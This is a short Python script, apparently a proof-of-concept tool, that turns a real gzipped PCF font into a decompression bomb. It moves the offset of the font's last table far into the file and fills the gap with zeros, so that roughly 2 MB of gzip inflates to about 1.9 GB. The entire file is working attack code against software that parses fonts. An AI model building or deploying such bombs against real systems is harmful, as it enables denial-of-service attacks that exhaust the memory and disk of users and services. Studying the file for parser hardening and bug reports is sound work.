"""Writes a .pcf.gz of a real PCF font whose last table is moved FAR bytes
into the file, the gap zeros: some 2 MB gzipped for 1.9 GB inflated.

python3 pcf_bomb.py FONT.pcf.gz OUT.pcf.gz FAR
"""
import gzip, struct, sys
src, out, far = sys.argv[1], sys.argv[2], int(sys.argv[3])
data = bytearray(gzip.open(src).read())
assert data[:4] == b'\x01fcp'
n = struct.unpack_from('<i', data, 4)[0]
toc = [list(struct.unpack_from('<iiii', data, 8 + 16 * i)) for i in range(n)]
last = max(range(n), key=lambda i: toc[i][3])
t = toc[last]
table = bytes(data[t[3]:t[3] + t[2]])
far -= far % 4
t[3] = far
struct.pack_into('<iiii', data, 8 + 16 * last, *t)
import zlib
c = zlib.compressobj(9, zlib.DEFLATED, 31)
with open(out, 'wb') as f:
    f.write(c.compress(bytes(data)))
    zero = bytes(1 << 24)
    left = far - len(data)
    while left > 0:
        k = min(left, len(zero)); f.write(c.compress(zero[:k])); left -= k
    f.write(c.compress(table)); f.write(c.flush())
